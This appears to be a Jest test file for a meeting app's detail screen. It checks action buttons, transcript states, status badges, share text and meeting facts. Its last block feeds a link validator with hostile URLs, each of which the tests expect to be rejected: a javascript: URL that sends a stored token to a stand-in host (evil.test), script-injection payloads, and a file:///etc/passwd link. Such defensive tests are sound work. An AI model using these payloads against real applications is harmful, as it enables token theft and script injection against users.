import { readMeetingEnvelope } from '../records';
import { statusBadge } from '../StatusBadge';
import {
  actionRows,
  actionsShown,
  addableParticipants,
  botTexts,
  isAwaitingTranscript,
  openableMeetingLink,
  shareContent,
  transcriptContent,
} from './detailLogic';
import { meetingFacts } from './MeetingCard';

type Json = Record<string, unknown>;

/**
 * Builds an envelope from a scheduled in-person meeting. Fields in meeting override those
 * defaults, while extra adds siblings of the meeting such as transcript, report or is_livekit.
 */
function envelope(meeting: Json, extra: Json = {}) {
  return readMeetingEnvelope({
    meeting: { id: 7, name: 'Revue', status: 'scheduled', type: 'inperson', ...meeting },
    ...extra,
  });
}

describe('actions card', () => {
  // Each row holds a label, the envelope, the transcriptionActive flag and the expected rows in
  // display order. The text 'true' for is_livekit must not count as an in-app call: that case
  // yields 'stop' rather than the three call buttons.
  it.each([
    ['scheduled in person', envelope({}), false, ['start']],
    ['scheduled in-app call', envelope({ type: 'online' }, { is_livekit: true }), false, ['start', 'shareScheduled']],
    ['live in person', envelope({ status: 'live' }), false, ['record', 'stopWithoutAudio']],
    [
      'live in-app call',
      envelope({ status: 'live', type: 'online', platform: 'velmora Call' }, { is_livekit: true }),
      false,
      ['joinCall', 'shareLive', 'endCall'],
    ],
    ['live online without bot', envelope({ status: 'live', type: 'online', platform: 'Zoom' }), false, ['stop']],
    ['live online with bot', envelope({ status: 'live', type: 'online', bot_id: 'b-1' }), false, []],
    ['in-app call flag given as text', envelope({ status: 'live', type: 'online' }, { is_livekit: 'true' }), false, ['stop']],
    ['completed without transcript', envelope({ status: 'completed' }), false, ['launchTranscription']],
    ['completed, stage queued', envelope({ status: 'completed' }), true, ['progress']],
    ['transcript processing', envelope({ status: 'completed' }, { transcript: { status: 'processing' } }), false, ['progress']],
    ['transcript failed', envelope({ status: 'completed' }, { transcript: { status: 'failed' } }), false, []],
    [
      'transcript completed, no report',
      envelope({ status: 'completed' }, { transcript: { status: 'completed' } }),
      false,
      ['generateReport'],
    ],
    [
      'report not ready yet',
      envelope({ status: 'completed' }, { transcript: { status: 'completed' }, report: { id: 3, status: 'generating' } }),
      false,
      ['generateReport'],
    ],
    [
      'report ready',
      envelope({ status: 'completed' }, { transcript: { status: 'completed' }, report: { id: 3, status: 'ready' } }),
      false,
      ['viewReport'],
    ],
    ['unknown status', envelope({ status: 'archived' }), false, []],
  ])('%s', (_label, input, active, rows) => {
    expect(actionRows(input, active)).toEqual(rows);
    // Ties the two functions together: the card must be shown exactly when it has a row. A status
    // added to one of them and forgotten in the other fails here.
    expect(actionsShown(input)).toBe(rows.length > 0);
  });

  // Passes true for the active flag on purpose: without a meeting, even a running transcription
  // must not produce a 'progress' row.
  it('shows no card for an envelope without meeting', () => {
    expect(actionsShown(readMeetingEnvelope({}))).toBe(false);
    expect(actionRows(readMeetingEnvelope({}), true)).toEqual([]);
  });
});

describe('awaiting the transcript', () => {
  // Absent, processing and failed transcripts all count as awaited once the meeting is completed;
  // a live meeting is not awaiting one yet.
  it.each([
    [{ status: 'completed' }, {}, true],
    [{ status: 'completed' }, { transcript: { status: 'processing' } }, true],
    [{ status: 'completed' }, { transcript: { status: 'failed' } }, true],
    [{ status: 'completed' }, { transcript: { status: 'completed' } }, false],
    [{ status: 'live' }, {}, false],
  ])('%o %o', (meeting, extra, awaiting) => {
    expect(isAwaitingTranscript(envelope(meeting, extra))).toBe(awaiting);
  });
});

describe('bot texts', () => {
  // The last two rows cover the fallback: an empty status and the unknown 'kicked' both read as
  // pending.
  it.each([
    ['pending', 'botPendingTitle', false],
    ['joined', 'botJoinedTitle', false],
    ['recording', 'botRecordingTitle', true],
    ['failed', 'botFailedTitle', false],
    ['', 'botPendingTitle', false],
    ['kicked', 'botPendingTitle', false],
  ])('%s', (status, title, recording) => {
    // toMatchObject leaves the description key out of the comparison.
    expect(botTexts({ bot_status: status })).toMatchObject({ title, recording });
  });
});

describe('status badge', () => {
  // An unknown status such as 'archived' is shown as its own raw text in grey instead of being
  // hidden.
  it.each([
    ['live', 'En cours', '#ef4444'],
    ['scheduled', 'Planifiée', '#3b82f6'],
    ['completed', 'Terminée', '#14251c'],
    ['archived', 'archived', '#6b7280'],
  ])('%s', (status, label, color) => {
    expect(statusBadge(status)).toMatchObject({ label, color });
  });
});

describe('transcript tab content', () => {
  // One segment is enough, since transcriptContent only asks whether the list is empty.
  const segments = [{ id: 1, text: 'Bonjour' }];
  // Segments survive a failed transcript but give way to progress while processing. With no
  // transcript at all, the active flag alone separates 'progress' from 'noTranscript'.
  it.each([
    [{ transcript: { status: 'completed' }, segments }, false, 'segments'],
    [{ transcript: { status: 'failed' }, segments }, false, 'segments'],
    [{ transcript: { status: 'failed' } }, false, 'progress'],
    [{ transcript: { status: 'processing' }, segments }, false, 'progress'],
    [{}, true, 'progress'],
    [{ transcript: { status: 'completed' } }, false, 'emptyTranscript'],
    [{}, false, 'noTranscript'],
  ])('%o active=%s', (extra, active, content) => {
    expect(transcriptContent(envelope({ status: 'completed' }, extra), active)).toBe(content);
  });
});

describe('sharing and facts', () => {
  it('builds the share sheet texts, with or without a name', () => {
    expect(shareContent('Revue', 'https://x/meet/7', 'Join:')).toEqual({
      title: 'Revue',
      message: 'Revue - Join:\nhttps://x/meet/7',
      url: 'https://x/meet/7',
    });
    // Without a name the title falls back to a generic one, and the message starts at the
    // invitation with no dangling " - ".
    expect(shareContent('', 'https://x/meet/7', 'Join:')).toEqual({
      title: 'Réunion velmora',
      message: 'Join:\nhttps://x/meet/7',
      url: 'https://x/meet/7',
    });
  });

  it('leaves out the empty facts', () => {
    // Flattens each fact to "label=value", so one comparison covers labels, values and order. The
    // non-null assertion holds because envelope() supplies a meeting.
    const facts = (meeting: Json, language = 'fr') =>
      meetingFacts(envelope(meeting).meeting!, language).map(({ label, value }) => `${label}=${value}`);
    // The time loses its seconds, 14:30:00 becoming 14:30, and the language code is put in
    // capitals.
    expect(facts({ date: '2025-03-07', time: '14:30:00', duration_minutes: 45, language: 'fr', platform: 'Zoom', type: 'online' })).toEqual([
      'Date=7 mars 2025',
      'Heure=14:30',
      'Durée=45 min',
      'Type=En ligne',
      'Langue=FR',
      'Plateforme=Zoom',
    ]);
    // Time, duration and platform are missing here, so their facts disappear. The language
    // argument changes the date format, while labels and the type value stay French.
    expect(facts({ date: '2025-03-07', language: 'en' }, 'en')).toEqual(['Date=Mar 7, 2025', 'Type=Présentiel', 'Langue=EN']);
  });

  it('offers only participants not in the meeting', () => {
    const all = [1, 2, 3].map((id) => ({ id, name: `P${id}`, role_title: '', has_voice_print: false }));
    // With ids 1, 2 and 3 known and 2 already in the meeting, 1 and 3 remain in their original
    // order.
    expect(addableParticipants(all, { participants: [2] }).map((p) => p.id)).toEqual([1, 3]);
  });
});

describe('meeting links the system may open', () => {
  it.each([
    ['https://zoom.us/j/81234567890', 'https://zoom.us/j/81234567890'],
    ['  HTTP://meet.google.com/abc-defg-hij ', 'HTTP://meet.google.com/abc-defg-hij'],
    ['https://teams.microsoft.com/l/meetup-join/19%3ameeting?context=1#x', 'https://teams.microsoft.com/l/meetup-join/19%3ameeting?context=1#x'],
    ['javascript:fetch("//evil.test/?"+localStorage.token)', null],
    ['JavaScript://%0aalert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['file:///etc/passwd', null],
    ['zoommtg://zoom.us/join?confno=1', null],
    ['//zoom.us/j/1', null],
    ['https://', null],
    ['https://zoom.us/j/1 javascript:alert(1)', null],
    ['', null],
  ])('%j opens as %j', (url, expected) => {
    expect(openableMeetingLink(url)).toBe(expected);
  });
});
